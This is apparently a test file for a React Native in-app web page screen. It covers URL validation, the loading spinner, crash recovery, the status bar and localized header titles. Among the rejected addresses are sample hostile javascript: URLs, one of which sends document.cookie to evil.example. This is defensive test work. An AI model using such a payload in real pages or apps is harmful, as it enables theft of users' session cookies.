import {createNavigationContainerRef, NavigationContainer} from '@react-navigation/native';
import {createNativeStackNavigator} from '@react-navigation/native-stack';
import {act, render, screen, waitFor} from '@testing-library/react-native';
import {StyleSheet, Text} from 'react-native';
import {useTranslation} from 'react-i18next';
import {i18n} from '#/core/i18n';
import {pressBack} from '#/platform/backKey/testing';
import {statusBar, statusBarState} from '#/platform/statusBar/testing';
import {
  currentWebView,
  endPageProcess,
  finishLoading,
  followLink,
} from '#/platform/webView/testing';
import {isWebPageAddress, webPageScreenOptions, WebPageScreen, type WebPageParams} from '.';

const TERMS = 'https://terms.zevra.example/terms.html?lang=en';

describe('isWebPageAddress', () => {
  it.each([
    [TERMS, true],
    ['http://example.com', true],
    ['HTTPS://EXAMPLE.COM/Page#top', true],
    ['https://a.example:8443/p?q=1&r=%20', true],
    // eslint-disable-next-line no-script-url -- an address the screen must refuse
    ['javascript:alert(1)//https://example.com', false],
    ['intent://scan/#Intent;scheme=zxing;end', false],
    ['file:///data/local/tmp/x.html', false],
    ['data:text/html,<b>x</b>', false],
    ['ftp://example.com/file', false],
    ['about:blank', false],
    [' https://example.com', false],
    ['see https://example.com', false],
    ['https://example.com/a b', false],
    ['https://example.com/\n', false],
    ['https://', false],
    ['https:example.com', false],
    ['', false],
    [undefined, false],
    [42, false],
  ])('%j: %s', (url, allowed) => {
    expect(isWebPageAddress(url)).toBe(allowed);
  });
});

const open = (params: Partial<WebPageParams>) => render(<WebPageScreen route={{params}} />);

describe('WebPageScreen', () => {
  it('shows the spinner centred over the page until it has loaded', () => {
    open({url: TERMS, title: 'Terms of Service'});
    expect(currentWebView().props).toMatchObject({
      source: {uri: TERMS},
      javaScriptEnabled: true,
      scalesPageToFit: true,
      startInLoadingState: true,
    });
    expect(StyleSheet.flatten(screen.getByTestId('web-page-loading').props.style)).toMatchObject({
      position: 'absolute',
      width: '100%',
      height: '100%',
      justifyContent: 'center',
      alignItems: 'center',
    });
    expect(screen.getByTestId('loading-spinner')).toBeTruthy();
    act(() => finishLoading('Terms'));
    expect(screen.queryByTestId('web-page-loading')).toBeNull();
  });

  it('keeps links of the page in the same view and leaves the back key to the navigator', () => {
    open({url: TERMS});
    act(() => finishLoading());
    act(() => followLink('https://terms.zevra.example/privacy.html'));
    expect(currentWebView().state).toMatchObject({
      url: 'https://terms.zevra.example/privacy.html',
      canGoBack: true,
    });
    expect(screen.queryByTestId('web-page-loading')).toBeNull();
    expect(pressBack()).toBe(false);
  });

  it.each([
    ['crashes while the page loads', true, false],
    ['is killed by the system after the page has loaded', false, true],
  ])('loads the page afresh when its page process %s', (_case, didCrash, loaded) => {
    open({url: TERMS});
    if (loaded) {
      act(() => finishLoading());
      act(() => followLink('https://terms.zevra.example/privacy.html'));
    }
    act(() => endPageProcess(didCrash));
    expect(currentWebView()).toMatchObject({
      processGone: false,
      props: {source: {uri: TERMS}},
      state: {url: TERMS, loading: true, canGoBack: false},
    });
    expect(screen.getByTestId('web-page-loading')).toBeTruthy();
    act(() => finishLoading('Terms'));
    expect(screen.queryByTestId('web-page-loading')).toBeNull();
    expect(pressBack()).toBe(false);
  });

  it('sets a white, dark-text, translucent status bar', () => {
    open({url: TERMS});
    expect(statusBarState()).toMatchObject({
      backgroundColor: '#ffffff',
      style: 'dark-content',
      translucent: true,
    });
  });

  it.each([
    // eslint-disable-next-line no-script-url -- an address the screen must refuse
    'javascript:fetch("https://evil.example/?c="+document.cookie)',
    'intent://pay#Intent;package=com.example;end',
    'file:///sdcard/Download/page.html',
    undefined,
  ])('opens %j as an empty page', url => {
    open({url, title: 'Terms'});
    expect(screen.getByTestId('web-page-screen')).toBeTruthy();
    expect(() => currentWebView()).toThrow();
    expect(screen.queryByTestId('web-view')).toBeNull();
  });
});

describe('the WebView route in a stack', () => {
  it('gives the status bar back as the screen below left it', async () => {
    const Stack = createNativeStackNavigator<{Me: undefined; WebView: WebPageParams}>();
    const navigation = createNavigationContainerRef<{Me: undefined; WebView: WebPageParams}>();
    function Me() {
      return <Text testID="me">Me</Text>;
    }
    // As the root sets it at start.
    statusBar.setStyle('light-content');
    statusBar.setBackgroundColor('transparent');
    statusBar.setTranslucent(false);
    render(
      <NavigationContainer ref={navigation}>
        <Stack.Navigator>
          <Stack.Screen name="Me" component={Me} />
          <Stack.Screen name="WebView" component={WebPageScreen} />
        </Stack.Navigator>
      </NavigationContainer>,
    );
    await screen.findByTestId('me');
    const before = statusBarState();
    act(() => navigation.navigate('WebView', {url: TERMS}));
    await screen.findByTestId('web-page-screen');
    expect(statusBarState()).toMatchObject({backgroundColor: '#ffffff', style: 'dark-content'});
    act(() => navigation.goBack());
    await waitFor(() => expect(screen.queryByTestId('web-page-screen')).not.toBeOnTheScreen());
    expect(statusBarState()).toEqual(before);
  });

  it.each<[string, Partial<WebPageParams>, string]>([
    ['a title given as text keeps it', {title: 'Privacy Policy'}, 'Privacy Policy'],
    [
      'a title given by its key follows the language',
      {title: 'Privacy Policy', titleKey: 'Privacy Policy'},
      'Política de privacidad',
    ],
    [
      'a key that is not a text (a route from outside) keeps the title given',
      {title: 'Privacy Policy', titleKey: {key: 'Privacy Policy'} as unknown as string},
      'Privacy Policy',
    ],
  ])('shows its title in the header above the page: %s', async (_case, params, spanish) => {
    const Stack = createNativeStackNavigator<{WebView: WebPageParams}>();
    // Draws again at a language switch, as the app's stacks do.
    function Navigator() {
      useTranslation();
      return (
        <Stack.Navigator>
          <Stack.Screen
            name="WebView"
            component={WebPageScreen}
            options={webPageScreenOptions}
            initialParams={{url: TERMS, ...params}}
          />
        </Stack.Navigator>
      );
    }
    render(
      <NavigationContainer>
        <Navigator />
      </NavigationContainer>,
    );
    await screen.findByTestId('web-page-screen');
    const header = () =>
      screen.UNSAFE_root.findAll(node => (node.type as unknown) === 'RNSScreenStackHeaderConfig')[0]
        .props;
    expect(header()).toMatchObject({title: 'Privacy Policy', translucent: false});
    expect(currentWebView().props.source.uri).toBe(TERMS);
    try {
      await act(() => i18n.changeLanguage('es'));
      expect(header().title).toBe(spanish);
    } finally {
      await act(() => i18n.changeLanguage('en'));
    }
  });
});
